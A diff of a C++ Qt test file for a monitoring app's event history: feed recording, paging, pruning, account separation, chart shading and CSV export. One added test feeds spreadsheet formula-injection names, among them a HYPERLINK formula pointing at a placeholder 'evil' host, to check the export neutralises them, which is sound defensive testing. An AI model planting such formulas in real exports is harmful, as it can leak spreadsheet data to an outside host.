@@ -1,5 +1,6 @@
 // The history as the program uses it: the feed the session calls, the "事件记录" window on real
 // widgets, and the outages shaded on a task's chart.
+#include "monitor/task_list.h"
 #include "session/history_feed.h"
 #include "tests/support/box_recorder.h"
 #include "tests/support/csv_reader.h"
@@ -47,6 +48,15 @@ const Clock::time_point kNow = Clock::time_point(std::chrono::seconds(1796083200
 
 Clock::time_point At(int seconds) {
     return kNow + std::chrono::seconds(seconds);
+}
+
+const history::AccountKey kDemo{.service = "http://127.0.0.1:9", .userName = "demo"};
+
+// Task `id` of the demo account as the filter lists it, named as Tasks() names it.
+history::TaskName DemoTask(const std::string& id) {
+    return {.task = {.account = kDemo, .taskKey = TaskKeyOf({.id = id})},
+            .taskId = id,
+            .name = "任务" + id};
 }
 
 // `count` tasks with ids "1".."count", all failing or all passing.
@@ -135,13 +145,13 @@ TEST_F(HistoryTest, FeedSignalsOnlyRefreshesThatWroteRows) {
     ASSERT_NE(feed.store(), nullptr);
     int notices = 0;
     QObject::connect(&feed, &HistoryFeed::rowsAdded, [&] { ++notices; });
-    feed.recordStarted("demo", At(0));
-    feed.recordTaskList("demo", Tasks(3, false), At(1));
-    feed.recordTaskList("demo", Tasks(3, false), At(2));  // nothing changed
-    feed.recordServiceFailure("demo", ServiceFault::TimedOut, At(3));
-    feed.recordServiceFailure("demo", ServiceFault::TimedOut, At(4));  // the same outage
-    feed.recordServiceRecovered("demo", At(5));
-    feed.recordStopped("demo", At(6));
+    feed.recordStarted(kDemo, At(0));
+    feed.recordTaskList(kDemo, Tasks(3, false), At(1));
+    feed.recordTaskList(kDemo, Tasks(3, false), At(2));  // nothing changed
+    feed.recordServiceFailure(kDemo, ServiceFault::TimedOut, At(3));
+    feed.recordServiceFailure(kDemo, ServiceFault::TimedOut, At(4));  // the same outage
+    feed.recordServiceRecovered(kDemo, At(5));
+    feed.recordStopped(kDemo, At(6));
     Written(feed);
     EXPECT_EQ(notices, 5);
     EXPECT_TRUE(feed.statusText().isEmpty());
@@ -149,7 +159,7 @@ TEST_F(HistoryTest, FeedSignalsOnlyRefreshesThatWroteRows) {
 
 // Every row, oldest first, read through a connection of the test's own.
 std::vector<history::Event> AllRows(const std::filesystem::path& file) {
-    history::Store::Opened opened = history::Store::Open(file, {}, 0);
+    history::Store::Opened opened = history::Store::Open(file, {.taskKey = HistoryTaskKeys()}, 0);
     std::vector<history::Event> rows;
     EXPECT_NE(opened.store, nullptr) << opened.status.message;
     if (opened.store) {
@@ -168,14 +178,14 @@ TEST_F(HistoryTest, WritesKeepTheOrderTheyWereHandedOverIn) {
     HistoryFeed feed(file(), 365);
     int notices = 0;
     QObject::connect(&feed, &HistoryFeed::rowsAdded, [&] { ++notices; });
-    feed.recordStarted("demo", At(0));
+    feed.recordStarted(kDemo, At(0));
     for (int refresh = 1; refresh <= kRefreshes; ++refresh) {
-        feed.recordTaskList("demo", Tasks(kTasks, refresh % 2 == 0), At(refresh));
+        feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 0), At(refresh));
         if (refresh % 30 == 0) {
-            feed.recordServiceFailure("demo", ServiceFault::Unreachable, At(refresh));
+            feed.recordServiceFailure(kDemo, ServiceFault::Unreachable, At(refresh));
         }
     }
-    feed.recordStopped("demo", At(kRefreshes + 1));
+    feed.recordStopped(kDemo, At(kRefreshes + 1));
     Written(feed);
     // The service's recoveries go with the next refresh's rows.
     EXPECT_EQ(notices, 1 + kRefreshes + kRefreshes / 30 + 1);
@@ -224,9 +234,9 @@ TEST_F(HistoryTest, ReadsWhileTheWriterWritesSeeWholeRefreshes) {
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") + "</report>");
     ChartWindow chart("任务1", std::string("1.zv"));
-    ShowOutagesOnChart(chart, feed, "1");
+    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
     for (int refresh = 0; refresh < 40; ++refresh) {
-        feed.recordTaskList("demo", Tasks(kTasks, refresh % 2 == 1), At(refresh * 60));
+        feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 1), At(refresh * 60));
     }
     int reads = 0;
     do {
@@ -250,7 +260,9 @@ TEST_F(HistoryTest, ReadsWhileTheWriterWritesSeeWholeRefreshes) {
     EXPECT_EQ(ShadedSpans(chart).size(), 20u);
     std::vector<history::Outage> outages;
     ASSERT_TRUE(
-        feed.store()->outages("1", 0, std::numeric_limits<history::Seconds>::max(), outages).ok());
+        feed.store()
+            ->outages(DemoTask("1").task, 0, std::numeric_limits<history::Seconds>::max(), outages)
+            .ok());
     EXPECT_EQ(outages.size(), 20u);
 }
 
@@ -261,9 +273,9 @@ TEST_F(HistoryTest, NothingHandedOverIsLostAtTheEnd) {
     {
         HistoryFeed feed(file(), 365);
         for (int refresh = 0; refresh < kRefreshes; ++refresh) {
-            feed.recordTaskList("demo", Tasks(kTasks, refresh % 2 == 1), At(refresh));
+            feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 1), At(refresh));
         }
-        feed.recordStopped("demo", At(kRefreshes));
+        feed.recordStopped(kDemo, At(kRefreshes));
     }
     const std::vector<history::Event> rows = AllRows(file());
     EXPECT_EQ(rows.size(), static_cast<std::size_t>(kTasks * kRefreshes + 1));
@@ -273,26 +285,32 @@ TEST_F(HistoryTest, NothingHandedOverIsLostAtTheEnd) {
 
 TEST_F(HistoryTest, TheDailyPruningKeepsTheRetention) {
     HistoryFeed feed(file(), 2);
-    feed.recordTaskList("demo", Tasks(2, false), At(0));
-    feed.recordTaskList("demo", Tasks(2, true), At(2 * 86400));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(3 * 86400));
     std::int64_t rows = 0;
     feed.prune(At(3 * 86400));
     Written(feed);
     ASSERT_TRUE(feed.store()->count({}, rows).ok());
     EXPECT_EQ(rows, 2);  // the two 新增 of day 0 are past the two days kept
-    feed.prune(At(5 * 86400));
+    // Rows are old by the clock and by the newest row both: nothing newer, nothing goes.
+    feed.prune(At(30 * 86400));
     Written(feed);
     ASSERT_TRUE(feed.store()->count({}, rows).ok());
-    EXPECT_EQ(rows, 0);
+    EXPECT_EQ(rows, 2);
+    feed.recordTaskList(kDemo, Tasks(2, false), At(31 * 86400));
+    feed.prune(At(31 * 86400));
+    Written(feed);
+    ASSERT_TRUE(feed.store()->count({}, rows).ok());
+    EXPECT_EQ(rows, 2);  // the two 恢复 of day 31
     EXPECT_TRUE(feed.statusText().isEmpty());
 }
 
 TEST_F(HistoryTest, WindowFillsPageByPageNewestFirst) {
     HistoryFeed feed(file(), 365);
     // 500 新增, then 500 异常 and 500 恢复: 1 500 rows.
-    feed.recordTaskList("demo", Tasks(500, false), At(0));
-    feed.recordTaskList("demo", Tasks(500, true), At(60));
-    feed.recordTaskList("demo", Tasks(500, false), At(180));
+    feed.recordTaskList(kDemo, Tasks(500, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(500, true), At(60));
+    feed.recordTaskList(kDemo, Tasks(500, false), At(180));
     Written(feed);
 
     HistoryWindow* window = ShowHistoryWindow(feed, nullptr);
@@ -325,15 +343,15 @@ TEST_F(HistoryTest, WindowFillsPageByPageNewestFirst) {
 
 TEST_F(HistoryTest, FiltersByTaskAndToFailuresAndRecoveries) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(3, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(3, false), At(0));
     feed.recordTaskList(
-        "demo", {{.id = "1", .name = "任务1"}, {.id = "2", .name = "任务2", .failing = true}},
+        kDemo, {{.id = "1", .name = "任务1"}, {.id = "2", .name = "任务2", .failing = true}},
         At(60));
-    feed.recordServiceFailure("demo", ServiceFault::Unreachable, At(120));
-    feed.recordTaskList("demo", Tasks(2, false), At(180));
+    feed.recordServiceFailure(kDemo, ServiceFault::Unreachable, At(120));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(180));
     Written(feed);
 
-    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, std::string("2")));
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("2")));
     Written(feed);
     auto* tasks = window->findChild<QComboBox*>("comboTask");
     ASSERT_NE(tasks, nullptr);
@@ -359,20 +377,20 @@ TEST_F(HistoryTest, FiltersByTaskAndToFailuresAndRecoveries) {
     EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn)[1], "账号 demo");
 
     // Opening again raises the same window, now filtered to another task.
-    EXPECT_EQ(ShowHistoryWindow(feed, nullptr, std::string("3")), window.get());
+    EXPECT_EQ(ShowHistoryWindow(feed, nullptr, DemoTask("3")), window.get());
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"移除", "新增"}));
 }
 
 TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(2, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
     Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     Written(feed);
     ASSERT_EQ(Rows(*window).rowCount(), 2);
 
-    feed.recordTaskList("demo",
+    feed.recordTaskList(kDemo,
                         {{.id = "1", .name = "任务1", .failing = true},
                          {.id = "2", .name = "任务2"},
                          {.id = "3", .name = "新任务"}},
@@ -381,10 +399,10 @@ TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"新增", "异常", "新增", "新增"}));
     // The new task can be chosen in the filter at once.
-    EXPECT_GE(window->findChild<QComboBox*>("comboTask")->findData("3"), 0);
+    EXPECT_GE(window->findChild<QComboBox*>("comboTask")->findText("新任务（3）"), 0);
 
-    window->setTaskFilter(std::string("2"));
-    feed.recordTaskList("demo", Tasks(2, true), At(120));
+    window->setTaskFilter(DemoTask("2"));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(120));
     Written(feed);
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"异常", "新增"}));
@@ -392,12 +410,11 @@ TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
 
 TEST_F(HistoryTest, ExportsTheRowsShownAsCsv) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", {{.id = "1", .name = "登录,\"接口\"\n二"}}, At(0));
-    feed.recordTaskList("demo", {{.id = "1", .name = "登录,\"接口\"\n二", .failing = true}},
-                        At(60));
+    feed.recordTaskList(kDemo, {{.id = "1", .name = "登录,\"接口\"\n二"}}, At(0));
+    feed.recordTaskList(kDemo, {{.id = "1", .name = "登录,\"接口\"\n二", .failing = true}}, At(60));
     std::vector<TaskSeen> many = Tasks(300, false);
     many[0].name = "登录,\"接口\"\n二";
-    feed.recordTaskList("demo", many, At(3600 + 60));
+    feed.recordTaskList(kDemo, many, At(3600 + 60));
     Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     NamedChild<QCheckBox>(*window, "checkFailuresOnly")->setChecked(true);
@@ -422,9 +439,99 @@ TEST_F(HistoryTest, ExportsTheRowsShownAsCsv) {
     EXPECT_EQ(all->size(), 1u + 302u);
 }
 
+// A task named like a formula must not run as one in a spreadsheet that opens the export.
+TEST_F(HistoryTest, FormulaLikeNamesAreExportedAsText) {
+    HistoryFeed feed(file(), 365);
+    feed.recordTaskList(kDemo,
+                        {{.id = "1", .name = "=HYPERLINK(\"http://evil/\"&A1)"},
+                         {.id = "2", .name = "@SUM(A1)"},
+                         {.id = "3", .name = "-2+3"}},
+                        At(0));
+    Written(feed);
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
+    Written(feed);
+    ASSERT_TRUE(window->exportCsv("events.csv"));
+    const std::string text = ReadFile("events.csv");
+    EXPECT_THAT(text, HasSubstr(",\"'=HYPERLINK(\"\"http://evil/\"\"&A1)\","));
+    const auto records = ParseCsv(std::string_view(text).substr(3));
+    ASSERT_TRUE(records);
+    ASSERT_EQ(records->size(), 4u);
+    EXPECT_EQ((*records)[1][1], "'-2+3");
+    EXPECT_EQ((*records)[2][1], "'@SUM(A1)");
+    EXPECT_EQ((*records)[3][1], "'=HYPERLINK(\"http://evil/\"&A1)");
+    // The window shows the names as they are.
+    EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn).back(),
+              "=HYPERLINK(\"http://evil/\"&A1)");
+}
+
+// The clock went back an hour while the window was open: the rows recorded since carry earlier
+// times than those shown. The table, scrolled to its end, and the export hold every row once.
+TEST_F(HistoryTest, AfterTheClockWentBackEveryRowShowsOnce) {
+    HistoryFeed feed(file(), 365);
+    feed.recordTaskList(kDemo, Tasks(300, false), At(0));
+    Written(feed);
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
+    Written(feed);
+    HistoryModel& model = Rows(*window);
+    ASSERT_EQ(model.rowCount(), HistoryModel::kPageSize);
+    std::vector<TaskSeen> twoFail = Tasks(300, false);
+    twoFail[0].failing = true;
+    twoFail[1].failing = true;
+    feed.recordTaskList(kDemo, twoFail, At(-3600));
+    Written(feed);
+    EXPECT_EQ(Column(model, HistoryModel::EventColumn).front(), "异常");
+
+    ASSERT_TRUE(window->exportCsv("all.csv"));
+    const auto all = ParseCsv(std::string_view(ReadFile("all.csv")).substr(3));
+    ASSERT_TRUE(all);
+    EXPECT_EQ(all->size(), 1u + 302u);
+
+    QScrollBar* scroll = EventsTable(*window)->verticalScrollBar();
+    for (int turn = 0; turn < 20 && model.canFetchMore({}); ++turn) {
+        scroll->setValue(scroll->maximum());
+        Written(feed);
+    }
+    std::set<std::int64_t> ids;
+    for (const history::Event& row : model.rows()) {
+        ids.insert(row.id);
+    }
+    EXPECT_EQ(model.rowCount(), 302);
+    EXPECT_EQ(ids.size(), 302u);
+}
+
+// Another account's task of the same id (here: the same user name on another service) neither
+// shades this task's chart nor shows under this task in the filter.
+TEST_F(HistoryTest, TheChartAndTheFilterKeepAccountsApart) {
+    WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") +
+                          FullRow("2026-12-02", "100", "110", "20", "800") + "</report>");
+    HistoryFeed feed(file(), 365);
+    const history::AccountKey other{.service = "http://other.example/api", .userName = "demo"};
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
+    feed.recordTaskList(other, Tasks(1, false), At(0));
+    feed.recordTaskList(other, Tasks(1, true), At(10 * 3600));
+    feed.recordTaskList(other, Tasks(1, false), At(22 * 3600));
+    Written(feed);
+
+    ChartWindow chart("任务1", std::string("1.zv"));
+    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
+    EXPECT_THAT(ShadedSpans(chart), testing::IsEmpty());
+    ChartWindow otherChart("任务1", std::string("1.zv"));
+    ShowOutagesOnChart(otherChart, feed, {.account = other, .taskKey = "1"});
+    EXPECT_EQ(ShadedSpans(otherChart),
+              (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));
+
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("1")));
+    Written(feed);
+    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn), std::vector<std::string>{"新增"});
+    auto* tasks = window->findChild<QComboBox*>("comboTask");
+    EXPECT_EQ(tasks->count(), 3);
+    EXPECT_EQ(tasks->currentText(), "任务1（1） — demo @ http://127.0.0.1:9");
+    EXPECT_GE(tasks->findText("任务1（1） — demo @ http://other.example/api"), 0);
+}
+
 TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(1, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
     Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     const QString path = QString::fromStdString((dir.path() / "no such folder" / "x.csv").string());
@@ -440,7 +547,7 @@ TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
 
 TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     HistoryFeed feed(file(), 365);
-    feed.recordTaskList("demo", Tasks(2, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
     Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
 
@@ -449,8 +556,8 @@ TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     history::Connection other(raw);
     ASSERT_TRUE(history::Execute(other.get(), "BEGIN IMMEDIATE").ok());
     testing::internal::CaptureStderr();
-    feed.recordTaskList("demo", Tasks(2, true), At(60));
-    feed.recordTaskList("demo", Tasks(2, true), At(120));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(60));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(120));
     Written(feed);
     const std::string said = testing::internal::GetCapturedStderr();
     EXPECT_EQ(Occurrences(said, "事件记录不可用"), 1) << said;
@@ -459,7 +566,7 @@ TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     EXPECT_TRUE(window->findChild<QLabel*>("labelStatus")->isVisible());
 
     ASSERT_TRUE(history::Execute(other.get(), "COMMIT").ok());
-    feed.recordTaskList("demo", Tasks(2, true), At(180));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(180));
     Written(feed);
     EXPECT_TRUE(feed.statusText().isEmpty());
     EXPECT_TRUE(StatusText(*window).isEmpty());
@@ -472,8 +579,8 @@ TEST_F(HistoryTest, AHistoryThatCannotBeWrittenLeavesMonitoringAlone) {
     WriteFile(dir.path() / "data", "a file where the folder should be");
     testing::internal::CaptureStderr();
     HistoryFeed feed(file(), 365);
-    feed.recordStarted("demo", At(0));
-    feed.recordTaskList("demo", Tasks(2, true), At(1));
+    feed.recordStarted(kDemo, At(0));
+    feed.recordTaskList(kDemo, Tasks(2, true), At(1));
     Written(feed);
     const std::string said = testing::internal::GetCapturedStderr();
     EXPECT_EQ(feed.store(), nullptr);
@@ -495,7 +602,7 @@ TEST_F(HistoryTest, ADamagedFileIsMovedAsideAndANewHistoryBegins) {
     ASSERT_NE(feed.store(), nullptr);
     EXPECT_THAT(said, HasSubstr("history.sqlite.broken-"));
     EXPECT_THAT(feed.statusText().toStdString(), StartsWith("事件记录文件已损坏"));
-    feed.recordTaskList("demo", Tasks(1, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
     Written(feed);
     EXPECT_TRUE(feed.statusText().isEmpty());
     std::vector<std::string> names = FolderEntries(file().parent_path());
@@ -507,13 +614,13 @@ TEST_F(HistoryTest, TheChartShadesTheTasksOutagesAndFollowsNewOnes) {
                           FullRow("2026-12-02", "100", "110", "20", "800") + "</report>");
     HistoryFeed feed(file(), 365);
     // In Shanghai: failing from 2026-12-01 18:00 to 2026-12-02 06:00.
-    feed.recordTaskList("demo", Tasks(1, false), At(0));
-    feed.recordTaskList("demo", Tasks(1, true), At(10 * 3600));
-    feed.recordTaskList("demo", Tasks(1, false), At(22 * 3600));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
+    feed.recordTaskList(kDemo, Tasks(1, true), At(10 * 3600));
+    feed.recordTaskList(kDemo, Tasks(1, false), At(22 * 3600));
     Written(feed);
 
     ChartWindow chart("任务1", std::string("1.zv"));
-    ShowOutagesOnChart(chart, feed, "1");
+    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
     EXPECT_EQ(ShadedSpans(chart), (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));
     bool shaded = false;
     for (QAbstractSeries* series : ChartOf(chart)->series()) {
@@ -522,7 +629,7 @@ TEST_F(HistoryTest, TheChartShadesTheTasksOutagesAndFollowsNewOnes) {
     EXPECT_TRUE(shaded);
 
     // A new outage at 2026-12-02 12:00 shows without reopening, open until now.
-    feed.recordTaskList("demo", Tasks(1, true), At(28 * 3600));
+    feed.recordTaskList(kDemo, Tasks(1, true), At(28 * 3600));
     Written(feed);
     ASSERT_EQ(ShadedSpans(chart).size(), 2u);
     EXPECT_DOUBLE_EQ(ShadedSpans(chart)[1].left, 1.0);
